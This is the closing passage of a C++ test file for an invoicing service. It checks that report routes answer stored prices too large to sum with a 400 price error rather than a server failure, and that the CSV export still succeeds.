TEST_F(ReportsTest, DocumentsStoredTooLargeToAddUpAnswerTheirKeyNotAnInternalError) {
    relation("R1", "Acme");
    for (int i = 0; i < 2; ++i) {
        const auto id = make({.due = day(-3), .lines = line("1", "exempt")});
        // Written past the API, into a document made with a price of 1. Two of them come to 1e29,
        // and every summing route must answer with the price error, not a server failure.
        server_->exec("UPDATE invoice_lines SET unit_price = '5e28' WHERE company_id = ?1 AND invoice_id = ?2",
                      {company_, id});
    }
    for (const char* path : summing_routes) {
        SCOPED_TRACE(path);
        auto res = fetch(path);
        EXPECT_EQ(res.status, 400);
        EXPECT_EQ(res.body, R"({"error_key":"error.invoice.invalid_price"})");
    }
    // The file lists each document on its own row: nothing to add up.
    EXPECT_EQ(fetch("export/invoices.csv").status, 200);
}

}  // namespace
}  // namespace quorvane::testing
